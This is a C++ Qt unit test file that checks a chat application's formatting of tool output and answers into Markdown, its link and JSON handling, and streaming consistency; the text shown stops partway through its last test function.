#include "AnswerReading.h"
#include "TestMain.h"
#include "answers/AnswerCopy.h"
#include "answers/AnswerTextView.h"
#include "answers/AttributedText.h"
#include "answers/ClipboardService.h"
#include "answers/MarkdownDocument.h"
#include "answers/RtfWriter.h"
#include "answers/TextProcessingService.h"
#include "answers/ToolResponseFormatting.h"
#include "Platform/UrlOpener.h"

#include <QClipboard>
#include <QGuiApplication>
#include <QMimeData>
#include <QRandomGenerator>
#include <QScopeGuard>
#include <QTextDocument>
#include <QTextBoundaryFinder>

#include <memory>

// The text pipeline of the chat: tool output formatting, Markdown normalisation, plain and
// rich copies.
class ChatTextTest : public QObject {
    Q_OBJECT

    // The styled form of an answer's copy.
    static AttributedText copyOf(const QString &answer)
    {
        return AnswerCopy::read(answer, TextProcessingService::formatForMarkdown(answer));
    }

    // The two roads an answer is copied by, as the chat takes them: its Copy button, and Select
    // All then Copy in its view (which shows the formatted text).
    static std::unique_ptr<QMimeData> copiedBy(const QString &road, const QString &answer)
    {
        const QString formatted = TextProcessingService::formatForMarkdown(answer);
        if (road == QLatin1String("button")) {
            QClipboard *cb = QGuiApplication::clipboard();
            cb->clear();
            ClipboardService::copyRichText(answer, formatted, cb);
            auto *data = new QMimeData;
            for (const QString &format : cb->mimeData()->formats())
                data->setData(format, cb->mimeData()->data(format));
            return std::unique_ptr<QMimeData>(data);
        }
        AnswerTextView view;
        view.setWrittenText(answer);
        view.setMarkdown(formatted);
        view.resize(500, 10);
        view.resize(500, view.heightForWidth(500));
        view.layOutVisible(0, view.height());
        view.selectAll();
        return std::unique_ptr<QMimeData>(view.selectionMimeData());
    }

private Q_SLOTS:
    void toolResponse_data()
    {
        QTest::addColumn<QString>("input");
        QTest::addColumn<QString>("expected");
        QTest::newRow("latin escape") << R"(caf\u00e9)" << QString::fromUtf8("café");
        QTest::newRow("surrogate pair") << R"(\ud83d\ude00)" << QString::fromUcs4(U"\U0001F600");
        QTest::newRow("lone half stays") << R"(x \ud83d y)" << R"(x \ud83d y)";
        QTest::newRow("escaped line break") << R"(a\nb)" << "a\nb";
        QTest::newRow("label with value") << "Status: ok" << "**Status:** ok";
        QTest::newRow("label with tab") << "Name:\tvalue" << "**Name:** value";
        QTest::newRow("lazy label stops at first colon") << "Status: ok: fine" << "**Status:** ok: fine";
        QTest::newRow("list line untouched") << "- Status: ok" << "- Status: ok";
        QTest::newRow("answer text too") << "Note: read this" << "**Note:** read this";
        QTest::newRow("label alone becomes heading") << "Results:" << "\n\n## Results\n\n";
        QTest::newRow("label never spans lines") << "Title\nName: x" << "Title\n**Name:** x";
        QTest::newRow("label alone then a line") << "Results:\nfoo" << "\n\n## Results\n\n\nfoo";
        QTest::newRow("no JSON without both braces") << "a { b" << "a { b";
        QTest::newRow("flat JSON is fenced")
            << R"(Result {"b":"x","a":1} end)"
            << "Result \n```json\n{\n    \"a\": 1,\n    \"b\": \"x\"\n}\n```\n end";
        QTest::newRow("nested JSON fences the inner object")
            << R"({"outer":{"inner":1}})" << "{\"outer\":\n```json\n{\n    \"inner\": 1\n}\n```\n}";
        QTest::newRow("same object twice")
            << R"({"a":1} and {"a":1})" << "\n```json\n{\n    \"a\": 1\n}\n```\n and \n```json\n{\n    \"a\": 1\n}\n```\n";
        QTest::newRow("invalid JSON left alone") << "{not json}" << "{not json}";
        QTest::newRow("bare address linked")
            << "see https://example.com/path now" << "see [example.com](https://example.com/path) now";
        QTest::newRow("address on its own line is not a label")
            << "https://example.com/a" << "[example.com](https://example.com/a)";
        QTest::newRow("link target not linked again") << "[x](https://example.com)" << "[x](https://example.com)";
        QTest::newRow("spaced link target not linked again") << "[x]( https://example.com )" << "[x]( https://example.com )";
        QTest::newRow("a bracket ending a code line opens no link target")
            << "Run it\n\n    ls ]\n(see http://e.com now" << "Run it\n\n    ls ]\n(see [e.com](http://e.com) now";
        QTest::newRow("address without dot") << "http://localhost:8080/x" << "[http://localhost:8080/x](http://localhost:8080/x)";
        QTest::newRow("blank lines collapsed") << "a\n\n\n\nb" << "a\n\nb";
        QTest::newRow("heading gets blank lines") << "text\n## Head\nmore" << "text\n\n## Head\n\nmore";
        QTest::newRow("spaces and tabs trimmed, not line feeds") << " \t\nx\n\t " << "\nx\n";
        QTest::newRow("fenced code untouched")
            << "```\nStatus: ok\nhttps://a.com/x\n\n\n\n\\n {\"a\":1}\n```"
            << "```\nStatus: ok\nhttps://a.com/x\n\n\n\n\\n {\"a\":1}\n```";
        QTest::newRow("unclosed fence untouched while it streams")
            << "Intro:\n```py\nKey: value" << "\n\n## Intro\n\n\n```py\nKey: value";
        QTest::newRow("inline code untouched")
            << R"(Run `printf("a\n")` and `Key: v` here)" << R"(Run `printf("a\n")` and `Key: v` here)";
        // An answer arrives with its line feeds written out: its code block stands on one line of
        // the text, a span of three backticks, and gets its line feeds as the prose does.
        QTest::newRow("code block with its line feeds written out")
            << R"(See this\n\n```python\nx = 1\ny = [2]\n```\n\nand `a\nb` done)"
            << "See this\n\n```python\nx = 1\ny = [2]\n```\n\nand `a\\nb` done";
        QTest::newRow("label before inline code still bold") << "Use: `x`" << "**Use:** `x`";
        QTest::newRow("escape inside code kept") << R"(`\u00e9` \u00e9)" << QString::fromUtf8("`\\u00e9` é");
    }

    void toolResponse()
    {
        QFETCH(QString, input);
        QFETCH(QString, expected);
        QCOMPARE(formatToolResponse(input), expected);
    }

    // Text other than tool output keeps its backslashes: they are its writer's own. The other
    // rules read it as they read tool output.
    void textKeepsItsBackslashes_data()
    {
        QTest::addColumn<QString>("input");
        QTest::addColumn<QString>("expected");
        QTest::newRow("formulas") << R"(The gradient $\nabla f \neq 0$ when $\theta \ne \nu$.)"
                                  << R"(The gradient $\nabla f \neq 0$ when $\theta \ne \nu$.)";
        QTest::newRow("a path") << R"(Save it as "C:\new\table.txt".)" << R"(Save it as "C:\new\table.txt".)";
        QTest::newRow("escapes written out") << R"(caf\u00e9 \ud83d\ude00 a\nb)" << R"(caf\u00e9 \ud83d\ude00 a\nb)";
        QTest::newRow("a code block written on one line") << R"(```\nx\n```)" << R"(```\nx\n```)";
        QTest::newRow("a label, JSON and an address") << "Path: C:\\x\n{\"a\":1} https://a.com/b\\n"
                                                      << "**Path:** C:\\x\n\n```json\n{\n    \"a\": 1\n}\n```\n [a.com](https://a.com/b\\\\n)";
    }

    void textKeepsItsBackslashes()
    {
        QFETCH(QString, input);
        QFETCH(QString, expected);
        QCOMPARE(formatToolResponse(input, WrittenEscapes::Keep), expected);
        StreamingToolResponseFormatter streamed(WrittenEscapes::Keep);
        for (qsizetype n = 1; n <= input.size(); ++n)
            QCOMPARE(streamed.format(input.left(n)), formatToolResponse(input.left(n), WrittenEscapes::Keep));
    }

    // A bare address becomes a link named by its host, which leads where the Markdown parser's own
    // link of the address as written would lead: sentence punctuation and a parenthesis of the
    // sentence after it are no part of it, and one in angle brackets is a link as written. One too
    // long to be a link stays as written, and shows as text as the parser's would.
    void bareAddressesEndWhereMarkdownEndsThem_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("name"); // the link's text once formatted; empty for none
        const QString path = QStringLiteral("x7Kq").repeated(700);
        QTest::newRow("in a sentence") << "See https://example.com/a?b=1 now." << "example.com";
        QTest::newRow("ending a sentence") << "See https://example.com." << "example.com";
        QTest::newRow("before a comma") << "See https://example.com/a, then go." << "example.com";
        QTest::newRow("before a semicolon") << "See https://example.com/a; then go." << "example.com";
        QTest::newRow("before a colon") << "See https://example.com/a: it works." << "example.com";
        QTest::newRow("before an exclamation mark") << "See https://example.com/a!" << "example.com";
        QTest::newRow("before a question mark") << "Is it https://example.com/a?" << "example.com";
        QTest::newRow("before several marks") << "Was it https://example.com/a?!..." << "example.com";
        QTest::newRow("in parentheses") << "(see https://example.com/a) now" << "https://example.com/a";
        QTest::newRow("with parentheses of its own") << "See https://example.com/Foo_(bar) now" << "example.com";
        QTest::newRow("with a parenthesis of its own left open") << "See https://example.com/a(b now" << "example.com";
        QTest::newRow("with its own, in parentheses") << "(see https://example.com/Foo_(bar)), now" << "https://example.com/Foo_(bar)";
        QTest::newRow("before quotes and marks") << "Say \"https://example.com/a\"*_~ now" << "example.com";
        QTest::newRow("before an entity") << "See https://example.com/a&amp; now" << "example.com";
        QTest::newRow("in angle brackets") << "See <https://example.com/short> now" << "https://example.com/short";
        QTest::newRow("in angle brackets, ending a sentence") << "<https://example.com/short>." << "https://example.com/short";
        QTest::newRow("too long") << "See https://example.com/" + path + " now." << "";
        QTest::newRow("too long, without a dot") << "See http://localhost/" + path << "";
        QTest::newRow("too long, in angle brackets") << "See <https://example.com/" + path + "> now" << "";
    }

    void bareAddressesEndWhereMarkdownEndsThem()
    {
        QFETCH(QString, text);
        QFETCH(QString, name);
        // Each link's text and where it leads.
        auto links = [](const QString &markdown) {
            QTextDocument doc;
            MarkdownDocument::build(&doc, TextProcessingService::formatForMarkdown(markdown));
            QList<std::pair<QString, QString>> out;
            for (QTextBlock b = doc.begin(); b.isValid(); b = b.next()) {
                QString previous;
                for (auto f = b.begin(); !f.atEnd(); ++f) {
                    const QTextCharFormat format = f.fragment().charFormat();
                    const QString href = format.isAnchor() ? format.anchorHref() : QString();
                    const QString text = AnswerReading::withoutRunBreaks(f.fragment().text());
                    if (!href.isEmpty() && href == previous)
                        out.last().first += text;
                    else if (!href.isEmpty())
                        out.append({text, href});
                    previous = href;
                }
            }
            return out;
        };
        const auto asWritten = links(text);
        for (const WrittenEscapes escapes : {WrittenEscapes::Decode, WrittenEscapes::Keep}) {
            const QString formatted = formatToolResponse(text, escapes);
            const auto got = links(formatted);
            QCOMPARE(got.size(), name.isEmpty() ? 0 : 1);
            QCOMPARE(got.size(), asWritten.size());
            if (!got.isEmpty())
                QCOMPARE(got.first(), std::pair(name, asWritten.first().second));
            // Only where it becomes a link of its own is the text changed.
            if (!name.startsWith(QLatin1String("example.com")))
                QCOMPARE(formatted, text);
        }
    }

    // A link reference definition keeps its address as written, so the view reads it as one: the
    // references to it are links and the line is not shown. A line that is no definition keeps
    // its bare addresses linked. Streamed, each step reads as the whole.
    void linkDefinitionsStayAsWritten_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("expected"); // formatted
        QTest::addColumn<QStringList>("defines"); // what the view reads: "label address title" each
        const QString a = QStringLiteral("https://example.com/docs");
        const QString linkedA = QStringLiteral("[example.com](https://example.com/docs)");
        const QString b = QStringLiteral("https://b.org/x");
        const QString linkedB = QStringLiteral("[b.org](https://b.org/x)");
        const QStringList definesA{"1 " + a};
        auto same = [](const QString &text) { return text; };
        QTest::newRow("after a blank line") << "See [the docs][1].\n\n[1]: " + a << same("See [the docs][1].\n\n[1]: " + a) << definesA;
        QTest::newRow("with a title") << "[1]: " + a + " \"The docs\"" << same("[1]: " + a + " \"The docs\"")
                                      << QStringList{"1 " + a + " The docs"};
        QTest::newRow("with a title in single quotes, an address in it")
            << "[1]: " + a + " 'see " + b + "'" << same("[1]: " + a + " 'see " + b + "'") << QStringList{"1 " + a + " see " + b};
        QTest::newRow("with a title in parentheses") << "[1]: " + a + " (The docs)" << same("[1]: " + a + " (The docs)") << QStringList{"1 " + a + " The docs"};
        QTest::newRow("in angle brackets") << "[1]: <" + a + ">" << same("[1]: <" + a + ">") << definesA;
        QTest::newRow("in angle brackets, with a blank") << "[1]: <" + a + " x>" << same("[1]: <" + a + " x>")
                                                         << QStringList{"1 " + a + " x"};
        QTest::newRow("indented three spaces") << "Sources\n   [1]: " + a << same("Sources\n   [1]: " + a) << definesA;
        QTest::newRow("in a list item") << "- [1]: " + a << same("- [1]: " + a) << definesA;
        QTest::newRow("in a quote") << "> Sources\n>\n> [1]: " + a << same("> Sources\n>\n> [1]: " + a) << definesA;
        QTest::newRow("several in a row")
            << "Text [1] and [two][].\n\n[1]: " + a + "\n[two]: " + b + " \"B\"\n[3]: <" + a + ">"
            << same("Text [1] and [two][].\n\n[1]: " + a + "\n[two]: " + b + " \"B\"\n[3]: <" + a + ">")
            << QStringList{"1 " + a, "two " + b + " B", "3 " + a};
        // (The Markdown formatting gives each line a paragraph of its own.)
        QTest::newRow("right under a line of text") << "Sources\n[1]: " + a << same("Sources\n[1]: " + a) << definesA;
        QTest::newRow("a label with escaped brackets") << "[a\\]b]: " + a << same("[a\\]b]: " + a) << QStringList{"a\\]b " + a};
        QTest::newRow("the address on the next line") << "[1]:\n" + a << same("[1]:\n" + a) << definesA;
        QTest::newRow("the title on the next line") << "[1]: " + a + "\n  \"see " + b + "\"" << same("[1]: " + a + "\n  \"see " + b + "\"")
                                                    << QStringList{"1 " + a + " see " + b};
        QTest::newRow("the title on the next line, in parentheses") << "[1]: " + a + "\n(see " + b + ")" << same("[1]: " + a + "\n(see " + b + ")")
                                                                  << QStringList{"1 " + a + " see " + b};
        QTest::newRow("a label over two lines") << "[the\ndocs]: " + a << same("[the\ndocs]: " + a) << QStringList{"the docs " + a};
        QTest::newRow("a title over lines led by brackets") << "[1]: " + a + " \"see\n[x]\n[y\"" << same("[1]: " + a + " \"see\n[x]\n[y\"")
                                                          << QStringList{"1 " + a + " see\n[x]\n[y"};
        QTest::newRow("lazy lines after a quote, the address a word on the next line")
            << "> Sources\n   [3]:\n   docs\nsee [3]" << same("> Sources\n   [3]:\n   docs\nsee [3]") << QStringList{"3 docs"};
        QTest::newRow("the address on the next line, in a quote") << "> [1]:\n> " + a << same("> [1]:\n> " + a) << definesA;
        QTest::newRow("the title on the next line, in a list item")
            << "- [1]: " + a + "\n  (see " + b + ")" << same("- [1]: " + a + "\n  (see " + b + ")") << QStringList{"1 " + a + " see " + b};
        // Lines that are no definition.
        QTest::newRow("in a sentence") << "The key [x]: " + a + " is here" << "The key [x]: " + linkedA + " is here" << QStringList();
        QTest::newRow("text after the address") << "[1]: " + a + " and more" << "[1]: " + linkedA + " and more" << QStringList();
        QTest::newRow("text after the title") << "[1]: " + a + " \"t\" more" << "[1]: " + linkedA + " \"t\" more" << QStringList();
        QTest::newRow("an empty label") << "[ ]: " + a << "[ ]: " + linkedA << QStringList();
        QTest::newRow("indented four spaces in a list item") << "- x\n\n      [1]: " + a << "- x\n\n      [1]: " + a << QStringList();
        QTest::newRow("a line of text under it") << "[1]: " + a + "\nsee " + b << same("[1]: " + a + "\nsee " + linkedB) << definesA;
        QTest::newRow("a title on the next line, text after it")
            << "[1]: " + a + "\n\"T\" and " + b << "[1]: " + a + "\n\"T\" and " + linkedB << definesA;
        QTest::newRow("a label's line under it") << "[1]:\nSource: " + a << "[1]:\n**Source:** " + linkedA << QStringList();
        QTest::newRow("a table's row") << "| k | v |\n|---|---|\n| [1]: " + a + " | x |" << "| k | v |\n|---|---|\n| [1]: " + linkedA + " | x |"
                                       << QStringList();
    }

    void linkDefinitionsStayAsWritten()
    {
        QFETCH(QString, text);
        QFETCH(QString, expected);
        QFETCH(QStringList, defines);
        for (const WrittenEscapes escapes : {WrittenEscapes::Keep, WrittenEscapes::Decode}) {
            if (escapes == WrittenEscapes::Keep || !text.contains(QLatin1Char('\\')))
                QCOMPARE(formatToolResponse(text, escapes), expected);
            // (With a paragraph after it, so that the formatters may cut after its lines.)
            const QString streamed = text + QStringLiteral("\n\nThat is all.\n");
            StreamingToolResponseFormatter tool(escapes);
            StreamingMarkdownFormatter markdown;
            for (qsizetype n = 1; n <= streamed.size(); ++n) {
                const QString formatted = tool.format(streamed.left(n));
                QCOMPARE(formatted, formatToolResponse(streamed.left(n), escapes));
                QCOMPARE(markdown.format(formatted), TextProcessingService::formatForMarkdown(formatted));
            }
        }
        QStringList read;
        for (const MarkdownDocument::ReferenceDefinition &d :
             MarkdownDocument::referenceDefinitions(TextProcessingService::formatForMarkdown(expected)))
            read << (d.label + QLatin1Char(' ') + d.url + QLatin1Char(' ') + d.title).trimmed();
        QCOMPARE(read, defines);
    }

    // Texts put together at random from the tokens, each streamed in random steps: every step
    // formatted as it grows reads exactly as the whole prefix formatted at once, for tool output
    // and then for Markdown.
    static void streamRandomTexts(const QStringList &tokens, quint32 seed, int rounds, WrittenEscapes escapes = WrittenEscapes::Decode)
    {
        QRandomGenerator rng(seed);
        for (int round = 0; round < rounds; ++round) {
            QString text;
            const int n = 20 + rng.bounded(80);
            for (int i = 0; i < n; ++i)
                text += tokens[rng.bounded(int(tokens.size()))];
            StreamingToolResponseFormatter formatter(escapes);
            StreamingMarkdownFormatter markdown;
            qsizetype at = 0;
            while (at < text.size()) {
                at = std::min(text.size(), at + 1 + rng.bounded(12));
                const QString prefix = text.left(at);
                const QString expected = formatToolResponse(prefix, escapes);
                const QString got = formatter.format(prefix);
                // (Then formatted for Markdown, as the chat does: the tool output's end changes as
                // it grows, behind what the Markdown formatter kept.)
                if (got != expected || markdown.format(got) != TextProcessingService::formatForMarkdown(expected)) {
                    qWarning().noquote() << "text:" << prefix;
                    QCOMPARE(got, expected);
                    QCOMPARE(markdown.result(), TextProcessingService::formatForMarkdown(expected));
                }
            }
        }
    }

    void streamingFormatMatchesWholeFormat()
    {
        // A growing text formatted piece by piece reads exactly as the whole text formatted at once.
        static const QStringList tokens = {
            "word ", "Status: ok", "Results:", "\n", "\n\n", "\n\n\n", "## Head", "# T", "{\"a\":1}", "{\"b\": [1]}", "{", "}",
            "(", ")", "[x](https://e.com/a)", "https://site.org/p ", "`code`", "`", "```py\nx = {\n", "```", "\n```\n",
            R"(\u00e9)", R"(\ud83d\ude00)", R"(\n)", R"(\u007b)", "  ", "\t", "- item", "Note:\tvalue", "http://h/x)", "~~~\n",
            "\r", "\r\n", "```\r", "| a | b |\n", "](", "1. li\n"};
        streamRandomTexts(tokens, 1234, 200);
    }

    void streamingFormatMatchesWholeFormatWithLineBreaksWrittenOut()
    {
        // An answer as it arrives: every line break written out, none a line feed.
        static const QStringList tokens = {
            "word ", "Status: ok", "Results:", R"(\n)", R"(\n\n)", R"(\n\n\n)", "## Head", "# T", "{\"a\":1}", "{", "}",
            "(", ")", "[x](https://e.com/a)", "https://site.org/p ", "`code`", "`", R"(```py\nx = {\n)", "```", R"(\n```\n)",
            R"(\u00e9)", R"(\u007b)", "  ", "\t", "- item", "Note:\tvalue", "http://h/x)", R"(~~~\n)", R"(| a | b |\n)",
            "](", R"(1. li\n)", R"(`a\nb`)", R"(\\)", "\\", "n"};
        streamRandomTexts(tokens, 4321, 300);
        // The same as an answer's text, whose backslashes are its own: no line break among them.
        streamRandomTexts(tokens + QStringList{"\n", "$\\nabla f \\neq 0$", "C:\\new\\table.txt"}, 4322, 120, WrittenEscapes::Keep);
    }

    void streamedDefinitionsMatchWholeFormat()
    {
        // Link reference definitions in every shape and their near misses, streamed: the lines a
        // definition spans, and the line after one that may still go on it, are never read apart.
        static const QStringList tokens = {
            "[1]: ", "[a\\]b]:", "[x\n", "]:", "[", "]", ":", "https://e.com/d", "<https://e.com/x y>", "<", ">", " \"T\"",
            " 'T https://b.org/t'", " (T)", "\"", "'", "(", ")", "\\", "\n", "\n\n", "> ", "- ", "1. ", "   ", "    ", "\t",
            "word ", "Status: ok", "Note:", QString::fromUtf8("• "), "```\n", "| a |\n|---|\n", "# H\n", "\v", "\r",
            QString::fromUtf8("\u00a0")};
        streamRandomTexts(tokens, 2718, 200);
        streamRandomTexts(tokens, 2719, 120, WrittenEscapes::Keep);
        // The Markdown formatting alone, of the same texts (an answer formatted for the view).
        QRandomGenerator rng(31);
        for (int round = 0; round < 150; ++round) {
            QString text;
            for (int i = 20 + rng.bounded(60); i > 0; --i)
                text += tokens[rng.bounded(int(tokens.size()))];
            StreamingMarkdownFormatter formatter;
            for (qsizetype at = 0; at < text.size();) {
                at = std::min(text.size(), at + 1 + rng.bounded(10));
                const QString prefix = text.left(at);
                if (formatter.format(prefix) != TextProcessingService::formatForMarkdown(prefix)) {
                    qWarning().noquote() << "text:" << prefix;
                    QCOMPARE(formatter.result(), TextProcessingService::formatForMarkdown(prefix));
                }
            }
        }
    }

    void streamingFormatKeepsPastClosedCodeBlocks()
    {
        // An answer with code blocks and tildes in its prose keeps its finished paragraphs
        // formatted: the work per chunk does not grow with the answer.
        QString text;
        for (int i = 0; i < 20; ++i)
            text += QStringLiteral("Part %1 takes ~5 minutes.\n\n```py\nx = {%1}\n```\n\n~~~\nraw\n~~~\n\nStatus: fine\n\n").arg(i);
        StreamingToolResponseFormatter formatter;
        for (qsizetype at = 16; at <= text.size(); at += 16)
            formatter.format(text.left(at));
        QCOMPARE(formatter.format(text), formatToolResponse(text));
        QVERIFY2(formatter.keptLength() > text.size() - 200,
                 qPrintable(QStringLiteral("%1 of %2").arg(formatter.keptLength()).arg(text.size())));
        // The same answer as it arrives, its line breaks written out.
        QString written = text;
        written.replace(QLatin1Char('\n'), QLatin1String("\\n"));
        StreamingToolResponseFormatter writtenFormatter;
        for (qsizetype at = 16; at <= written.size(); at += 16)
            QCOMPARE(writtenFormatter.format(written.left(at)), formatToolResponse(written.left(at)));
        QCOMPARE(writtenFormatter.format(written), formatToolResponse(written));
        QVERIFY2(writtenFormatter.keptLength() > written.size() - 200,
                 qPrintable(QStringLiteral("%1 of %2").arg(writtenFormatter.keptLength()).arg(written.size())));
        // Texts where a rule reaches across a paragraph break, streamed a character at a time.
        for (const QString &tricky : {QStringLiteral("http://h/x)\n\nResults:\\u007b\n\n\n}{"),
                                      QStringLiteral("a\n\nOutput: {\n\n\"k\": 1}\n\nb"),
                                      QStringLiteral("x\n\n```\nopen\n\n```\n\nText ~~~ here\n\n~~~\ny\n\n~~~\n\nz"),
                                      // a link target that opens after a blank line
                                      QStringLiteral("]\n\n(http://B\n"), QStringLiteral("[a]\n\n(https://e.com/x)\n\ntext"),
                                      // ... or after any white space, a no-break space or a
                                      // vertical tab too
                                      QString::fromUtf8("see [a]\n\u00a0(x\ny http://e"), QStringLiteral("see [a]\n\v(x\ny http://e"),
                                      // ... but not after a bracket in code
                                      QStringLiteral("\n    ]\n(http://e"),
                                      // a line break written out inside a span ends no code block
                                      QStringLiteral("\\n```\n\\n```\\n\nc\\nL:"),
                                      // an address, then blanks and ")" on a later line: a link target
                                      QStringLiteral("see http://a.b/c\n  ) end\n"), QStringLiteral("see http://a.b/c\\n  ) end\\n"),
                                      // a list item that the heading's blank line ends, then what
                                      // is its paragraph unformatted and code formatted
                                      QStringLiteral("- a\n##b\n\n    text\n        ## deep\nend\n"),
                                      // a delimiter row under a list item's line of two cells: no
                                      // table, and the fence after it the item's
                                      QStringLiteral("+ i|b\n  -|\n1\n  ~~~\n>\n\n\n"),
                                      // a label's heading that ends a list item before a fence
                                      // line in it, written out: the block then runs on
                                      QStringLiteral("- a\\nLabel:\\n   ~~~\\n~b\nTitle\n## Head\nmore\n\n\nend"),
                                      // ... and the fence line that reads as opening a block
                                      // closes it, as line feeds and written out
                                      QStringLiteral("- a\\nLabel:\\n   ~~~\\n~b\nx\n~~~\n\n\ne"),
                                      QStringLiteral("- a\\nLabel:\\n   ~~~\\n~b\\nx\\n~~~\\n\\n\\ne"),
                                      // a carriage return after a written-out break: the line
                                      // after it reads after a heading, as indented code
                                      QStringLiteral("# \\nb\r    \\n")}) {
            StreamingToolResponseFormatter streamed;
            for (qsizetype n = 1; n <= tricky.size(); ++n)
                QCOMPARE(streamed.format(tricky.left(n)), formatToolResponse(tricky.left(n)));
        }
    }

    void streamingCutAtTheFirstParagraphBreak()
    {
        // The shortest answers that take each formatter's cut at a paragraph break: the check
        // walks the code regions of the part before the cut (and must not outlive them).
        StreamingMarkdownFormatter markdown;
        QCOMPARE(markdown.format(QStringLiteral("a\n\nb")), TextProcessingService::formatForMarkdown(QStringLiteral("a\n\nb")));
        QCOMPARE(markdown.keptLength(), 3);
        StreamingToolResponseFormatter tool;
        QCOMPARE(tool.format(QStringLiteral("a\n\nb\n")), formatToolResponse(QStringLiteral("a\n\nb\n")));
        QCOMPARE(tool.keptLength(), 3);
    }

    void formatForMarkdown_data()
    {
        QTest::addColumn<QString>("input");
        QTest::addColumn<QString>("expected");
        QTest::newRow("bullets") << QString::fromUtf8("• one\n• two") << "- one\n\n- two";
        QTest::newRow("runs of line feeds") << "a\n\n\n\nb" << "a\n\nb";
        QTest::newRow("heading and bold lines") << "a\n# T\n**b** c" << "a\n\n# T\n\n**b** c";
        QTest::newRow("trim") << "  text  " << "text";
        QTest::newRow("code block lines kept")
            << "Intro\n```\nline1\nline2\n```\nOutro" << "Intro\n\n```\nline1\nline2\n```\n\nOutro";
        QTest::newRow("bullet in inline code kept") << QString::fromUtf8("Use `•` here") << QString::fromUtf8("Use `•` here");
        QTest::newRow("table rows stay together")
            << "Intro\n| A | B |\n|:--|--:|\n| 1 | 2 |\n| 3 | 4 |\nAfter"
            << "Intro\n\n| A | B |\n|:--|--:|\n| 1 | 2 |\n| 3 | 4 |\n\nAfter";
        QTest::newRow("table rows with code in their cells stay together")
            << "| A | B |\n|---|---|\n| `x` | 1 |\n| y | `a|b` |\nAfter" << "| A | B |\n|---|---|\n| `x` | 1 |\n| y | `a|b` |\n\nAfter";
        QTest::newRow("a line of bars in code is no row") << "| A |\n|---|\n`| x |`" << "| A |\n|---|\n\n`| x |`";
        QTest::newRow("bar lines without a delimiter row are paragraphs") << "a | b\nc | d" << "a | b\n\nc | d";
        QTest::newRow("table rows ended by carriage returns stay together")
            << "Intro\r\n| A |\r\n|---|\r\n| 1 |\r\nAfter" << "Intro\r\n\n| A |\r\n|---|\r\n| 1 |\r\n\nAfter";
        QTest::newRow("a quote's lines are paragraphs of one quote") << "> a\n> b\n>\n> c\nd" << "> a\n>\n> b\n>\n> c\n\nd";
    }

    void formatForMarkdown()
    {
        QFETCH(QString, input);
        QFETCH(QString, expected);
        QCOMPARE(TextProcessingService::formatForMarkdown(input), expected);
    }

    void streamingFormattersKeepGrowingBlocks_data()
    {
        QTest::addColumn<QString>("answer");
        QTest::addColumn<bool>("keptToTheEnd"); // the formatted part kept reaches the last line
        QTest::addColumn<bool>("toolKeptToTheEnd"); // so does tool output formatting's
        auto lines = [](const QString &pattern, int n) {
            QString out;
            for (int i = 0; i < n; ++i)
                out += pattern.arg(i);
            return out;
        };
        QTest::newRow("open code block") << "Intro\n\n```py\n" + lines(QString::fromUtf8("x = f(%1)  # • kept\n\n"), 120) << true << true;
        QTest::newRow("open tilde block") << "~~~\n" + lines(QStringLiteral("  line %1 | bar\n"), 120) << true << true;
        QTest::newRow("code with braces and open calls")
            << "```js\n" + lines(QStringLiteral("function f%1(a,\n  b) {\n  return `x`;\n}\n"), 60) << true << true;
        QTest::newRow("growing table")
            << QString::fromUtf8("Intro\n| A • | B |\n|---|---|\n") + lines(QStringLiteral("| %1 | `v` |\n"), 150) << true << true;
        QTest::newRow("table without outer bars") << "a | b\n--|--\n" + lines(QStringLiteral("%1 | x\n"), 100) + "after\n" << true << true;
        QTest::newRow("growing list") << "Steps:\n" + lines(QStringLiteral("%1. item\n"), 150) << true << true;
        QTest::newRow("closed code, then a table")
            << "```\ncode\n```\n| h |\n|---|\n" + lines(QStringLiteral("| %1 |\n"), 100) << true << true;
        QTest::newRow("indented fence") << "   ```\n" + lines(QStringLiteral("code %1\n"), 40) << false << false;
        QTest::newRow("span opened in one row, closed two rows on")
            << "| a | b |\n|---|---|\n| `x | y |\n| z | w |\n| p` | q |\n" + lines(QStringLiteral("| %1 |\n"), 20) << false << false;
        QTest::newRow("rows ending in blanks") << "| a |\n|---|\n" + lines(QStringLiteral("| %1 |  \n"), 20) << false << false;
        QTest::newRow("a longer fence closes, prose and a table follow")
            << "````\ncode\n```\nstill code\n`````\nprose\n\n| a |\n|---|\n| 1 |\n\n\nend" << false << false;
        QTest::newRow("header and delimiter only, then prose") << "| a |\n|---|\n\nNext\n" << false << false;
        QTest::newRow("escaped line breaks, JSON and links around a block")
            << "Done:\n```\nsee [x](\nx\\n```\n```\nhttp://a.b/c\nOutput: {\"k\": 1}\n\\n```\ny\n```\n{\"k\": 1}\n" << false << false;
        QTest::newRow("a span open before a block") << "a `b\n```\nc\n```\nd` e\n" << false << false;
        // Line breaks written out, as answers arrive: a growing code block is kept formatted too,
        // and reads as the whole once it closes, whatever follows it.
        QTest::newRow("open code block, breaks written out")
            << "Intro\\n\\n```py\\n" + lines(QString::fromUtf8("x = f(%1)  # • {k} [a](b)\\n\\n"), 120) << false << true;
        QTest::newRow("written-out block closes, prose with escapes, JSON, labels and links follows")
            << "Intro\\n\\n```py\\n" + lines(QStringLiteral("x_%1 = g(%1)\\n"), 40)
                   + "```\\nOutput: {\"k\": 1} \\u00e9 http://a.b/c\\nLabel:\\nsee [x](\\nhttp://a.b)\\n\\n\\n\\nend" << false << false;
        QTest::newRow("written-out block with backticks and escapes in its code")
            << "Text\\n```js\\n" + lines(QStringLiteral("let s%1 = `v\\u00e9`;\\n"), 30) + "```\\nend `x`\\n" << false << false;
        QTest::newRow("written-out block in a list item, a longer fence inside")
            << "1. Code:\\n\\n   ````\\n" + lines(QStringLiteral("   a(%1)\\n"), 30) + "   ```\\n   more\\n   ````\\nafter\\n" << false << false;
        QTest::newRow("written-out span open before a block") << "a `b\\n```\\nc\\n```\\nd` e\\n" + lines(QStringLiteral("c %1\\n"), 30) << false << false;
        QTest::newRow("a line feed comes into a written-out block")
            << "Intro\\n\\n```py\\n" + lines(QStringLiteral("x = f(%1)\\n"), 10) + "y\nz\\n```\\nend" << false << false;
        QTest::newRow("written-out tilde block") << "T:\\n~~~\\n" + lines(QStringLiteral("~%1 `q` ~~\\n"), 30) + "~~~\\nafter" << false << false;
    }

    void streamingFormattersKeepGrowingBlocks()
    {
        // A growing code block, table or list is kept formatted up to its last line, so a long one
        // is not formatted whole again on each update; every step still reads as the whole.
        QFETCH(QString, answer);
        QFETCH(bool, keptToTheEnd);
        QFETCH(bool, toolKeptToTheEnd);
        QRandomGenerator rng(7);
